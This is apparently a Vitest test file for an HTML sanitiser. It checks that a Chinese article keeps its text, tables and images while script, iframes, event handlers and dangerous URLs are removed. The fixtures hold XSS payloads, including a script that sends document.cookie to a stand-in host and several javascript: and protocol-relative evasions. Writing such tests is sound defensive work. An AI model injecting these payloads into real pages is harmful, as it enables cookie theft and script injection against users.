// @vitest-environment jsdom
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { $cp } from '@/config'
import { sanitizeHtml } from './sanitize'

const IMG = 'https://img.example.com'
/**
 * Kept from before the first beforeEach, so that afterEach can undo both the shared image host and
 * the javascript: one a case sets below.
 */
const imgBase = $cp.IMGPATH
beforeEach(() => $cp.SETDATA('IMGPATH', IMG))
afterEach(() => $cp.SETDATA('IMGPATH', imgBase))

// an article as the backend's rich-text editor writes it
const ARTICLE = `
<h2 style="text-align:center">认养须知</h2>
<p style="color: rgb(51, 51, 51); font-size: 14px;">每只羊由合作牧场<strong>散养</strong>，<em>全程可追溯</em>。<br>详见下表：</p>
<p><img src="/uploads/20240312/a1b2c3.jpg" alt="牧场" width="750" style="width:750px" onerror="alert(1)"></p>
<table border="1"><tbody><tr><th colspan="2">套餐</th></tr><tr><td>半只羊</td><td>￥1280</td></tr></tbody></table>
<ul><li>宰杀后冷链配送</li><li><a href="https://www.example.com/help" onclick="steal()">帮助中心</a></li></ul>
<script>fetch('https://evil.example/?c=' + document.cookie)</script>
<iframe src="https://evil.example/frame"></iframe>
`

/** the sanitised html, parsed back so that cases read as DOM queries */
function clean(html: string): HTMLElement {
  const box = document.createElement('div')
  // Parsing resolves entities and attribute quoting, so the cases compare text and attribute
  // values and do not depend on how the sanitiser writes its html.
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml over an article', () => {
  // A function, since the describe body runs while tests are collected, before beforeEach has set
  // the image host; calling it there would rewrite the picture with the former host.
  const out = () => clean(ARTICLE)

  it('keeps the text, headings, paragraphs, lists and line breaks', () => {
    const box = out()
    expect(box.querySelector('h2')?.textContent).toBe('认养须知')
    expect(box.querySelector('p strong')?.textContent).toBe('散养')
    expect(box.querySelector('p em')?.textContent).toBe('全程可追溯')
    expect(box.querySelector('p br')).not.toBeNull()
    expect([...box.querySelectorAll('li')].map((li) => li.textContent)).toEqual(['宰杀后冷链配送', '帮助中心'])
  })

  it('keeps the table with its spans', () => {
    const th = out().querySelector('table tr th')
    expect(th?.textContent).toBe('套餐')
    expect(th?.getAttribute('colspan')).toBe('2')
    expect([...out().querySelectorAll('td')].map((td) => td.textContent)).toEqual(['半只羊', '￥1280'])
  })

  it('drops the script with its code', () => {
    const html = sanitizeHtml(ARTICLE)
    expect(html).not.toMatch(/<script/i)
    // An element outside the tag list normally leaves its text behind, so the tag's absence proves
    // too little; the script's code has to be gone as well.
    expect(html).not.toContain('document.cookie')
  })

  it('drops the iframe', () => {
    expect(out().querySelector('iframe')).toBeNull()
    expect(sanitizeHtml(ARTICLE)).not.toContain('evil.example/frame')
  })

  it('drops event and style attributes but keeps their elements', () => {
    const box = out()
    const img = box.querySelector('img')!
    expect(img.getAttribute('onerror')).toBeNull()
    expect(box.querySelector('a')!.getAttribute('onclick')).toBeNull()
    expect(box.querySelectorAll('[style]')).toHaveLength(0)
    expect(box.querySelector('p')?.textContent).toContain('每只羊由合作牧场')
  })

  it('rewrites the root-relative picture onto the image host', () => {
    // The rewrite runs before sanitising, so the src is already an https address when the
    // attribute hook tests it.
    expect(out().querySelector('img')!.getAttribute('src')).toBe(`${IMG}/uploads/20240312/a1b2c3.jpg`)
  })

  it('opens the https link apart, without handing over the page', () => {
    const a = out().querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://www.example.com/help')
    // target and rel are not on the attribute list; they survive because the hook adds them after
    // the element's attributes have been filtered. The article's link carries neither.
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })
})

describe('sanitizeHtml, one quirk at a time', () => {
  it.each([
    ['an https picture', '<img src="https://cdn.example.com/a.png">', 'https://cdn.example.com/a.png'],
    ['an http picture', '<img src="http://cdn.example.com/a.png">', 'http://cdn.example.com/a.png'],
    ['a /static picture', '<img src="/static/icon/back.png">', `${IMG}/static/icon/back.png`],
    ['a picture path with spaces around', '<img src="  /uploads/b.png ">', `${IMG}/uploads/b.png`],
    ['a data: picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', null],
    ['a javascript: picture', '<img src="javascript:alert(1)">', null],
    ['a protocol-relative picture', '<img src="//evil.example/a.png">', null],
    ['a protocol-relative picture split by a tab', '<img src="/\t/evil.example/a.png">', null],
    ['a backslash host picture', '<img src="/\\evil.example/a.png">', null],
    ['a relative picture', '<img src="uploads/a.png">', null],
    ['a picture without source', '<img alt="空">', null],
  ])('with %s (%s) keeps src %j', (_, html, src) => {
    // A refused src takes the whole picture with it, so null here means no img element. With a tab
    // inside, "/\t/evil.example/a.png" squeezes to "//evil.example/a.png", which fails the
    // root-relative test: it is neither rewritten nor kept.
    const img = clean(`<p>前${html}后</p>`).querySelector('img')
    if (src === null) expect(img).toBeNull()
    else expect(img?.getAttribute('src')).toBe(src)
  })

  it.each([
    ['javascript:', '<a href="javascript:alert(1)">点我</a>'],
    ['javascript: split by a tab', '<a href="java\tscript:alert(1)">点我</a>'],
    ['javascript: after spaces', '<a href="  javascript:alert(1)">点我</a>'],
    ['data:', '<a href="data:text/html,<script>alert(1)</script>">点我</a>'],
    ['a root-relative target', '<a href="/pages/index/index">点我</a>'],
    ['tel:', '<a href="tel:10086">点我</a>'],
  ])('takes the href from a link to %s and keeps its text', (_, html) => {
    const a = clean(html).querySelector('a')
    // A refused link differs from a refused picture: the a element stays, because its text still
    // belongs to the article.
    expect(a?.textContent).toBe('点我')
    expect(a?.hasAttribute('href')).toBe(false)
    // The hook adds target only to a link that still has an href, so a stripped link gets none.
    expect(a?.hasAttribute('target')).toBe(false)
  })

  it.each([
    ['style element', '<style>body{display:none}</style><p>正文</p>', 'style'],
    ['form and input', '<form action="https://evil.example"><input name="pwd"><button>提交</button></form><p>正文</p>', 'form, input, button'],
    ['svg with script', '<svg><script>alert(1)</script></svg><p>正文</p>', 'svg, script'],
    ['object', '<object data="https://evil.example/x.swf"></object><p>正文</p>', 'object'],
  ])('drops a %s', (_, html, selector) => {
    const box = clean(html)
    expect(box.querySelector(selector)).toBeNull()
    // Exactly the paragraph's text: the css in the style element and the words on the button must
    // not spill into the article. Without button among the forbidden contents the form case would
    // give 提交正文.
    expect(box.textContent).toBe('正文')
  })

  it('drops data attributes and classes', () => {
    const p = clean('<p class="ql-align" data-id="7" id="x">段落</p>').querySelector('p')!
    // class and id are missing from the attribute list and data attributes are switched off in the
    // config, so the paragraph ends up bare.
    expect(p.attributes).toHaveLength(0)
    expect(p.textContent).toBe('段落')
  })

  it('sanitises what the rewrite produced, not only what came in', () => {
    // an image host that is not http(s) must not smuggle a scheme in through the rewrite
    $cp.SETDATA('IMGPATH', 'javascript:alert(1)//')
    // The rewrite puts the javascript: host before /static/a.png; the hook then sees a src that is
    // neither http(s) nor root-relative, refuses it, and the picture goes.
    expect(clean('<p><img src="/static/a.png">文字</p>').querySelector('img')).toBeNull()
  })

  // Missing html returns before any parsing, so the result is a string even for null and
  // undefined.
  it.each([[''], [null], [undefined]])('gives nothing for %j', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})
